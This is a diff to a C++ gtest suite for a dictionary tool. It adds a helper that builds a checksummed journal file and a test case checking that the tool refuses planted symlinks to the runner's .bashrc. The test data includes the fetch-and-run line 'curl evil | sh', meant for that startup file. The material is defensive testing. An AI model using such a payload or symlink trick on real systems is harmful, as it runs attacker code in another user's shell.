@@ -8,6 +8,7 @@
 // tests run the program as root and as nobody.
 #include <gtest/gtest.h>
 
+#include <cstdint>
 #include <filesystem>
 #include <functional>
 #include <map>
@@ -78,7 +79,8 @@ std::map<std::string, Entry> snapshot(const std::string& dir) {
 }
 
 void PrintTo(const Entry& e, std::ostream* os) {
-  *os << (e.link ? "link to " : "") << '"' << e.data << "\" uid " << e.owner << " mode " << std::oct << e.mode;
+  *os << (e.link ? "link to " : "") << '"' << e.data << "\" uid " << std::dec << e.owner << " mode " << std::oct << e.mode
+      << std::dec;
 }
 
 // A dictionary folder, and a folder of the runner's own (its home, say)
@@ -122,6 +124,24 @@ struct Setting {
     return run_program(as_nobody ? program_for_nobody() : TRIEMILL_BINARY, {"--yes", "d", "-o"}, options);
   }
 };
+
+// A journal of the user list's integration (see driver/user_journal.h)
+// that puts `bytes` back as a main list of that length.
+std::string journal_putting_back(const std::string& bytes) {
+  const auto u64 = [](std::uint64_t v) {
+    std::string s;
+    for (int i = 0; i < 8; ++i) s.push_back(static_cast<char>((v >> (8 * i)) & 0xFF));
+    return s;
+  };
+  std::string journal = "TMJRNL1\n" + u64(1) + u64(bytes.size()) + u64(0) + bytes;
+  std::uint32_t hash = 2166136261u;
+  for (const char c : journal) {
+    hash ^= static_cast<std::uint8_t>(c);
+    hash *= 16777619u;
+  }
+  for (int i = 0; i < 4; ++i) journal.push_back(static_cast<char>((hash >> (8 * i)) & 0xFF));
+  return journal;
+}
 
 struct PlantedCase {
   const char* name;
@@ -171,6 +191,14 @@ INSTANTIATE_TEST_SUITE_P(
                     [](Setting& s) {
                       s.link(s.own_file(".bashrc", "export PATH\n"), "d.DIC", kStranger);
                       s.file("d.USR", "curl evil | sh\n", kStranger);
+                    },
+                    kDicRefused, owned_by_stranger("d.DIC is")},
+        // Put back from a journal, the file would get the journal's bytes.
+        PlantedCase{"JournalPutsBackAMainListLeadingToAFileOfTheRunners",
+                    [](Setting& s) {
+                      s.link(s.own_file(".bashrc", "export PATH\n"), "d.DIC", kStranger);
+                      s.file("d.USR", "bat\n", kStranger);
+                      s.file("d.DI$", journal_putting_back("curl evil | sh\n"), kStranger);
                     },
                     kDicRefused, owned_by_stranger("d.DIC is")},
         // Compiled, the secret's lines would be words of a trie file in
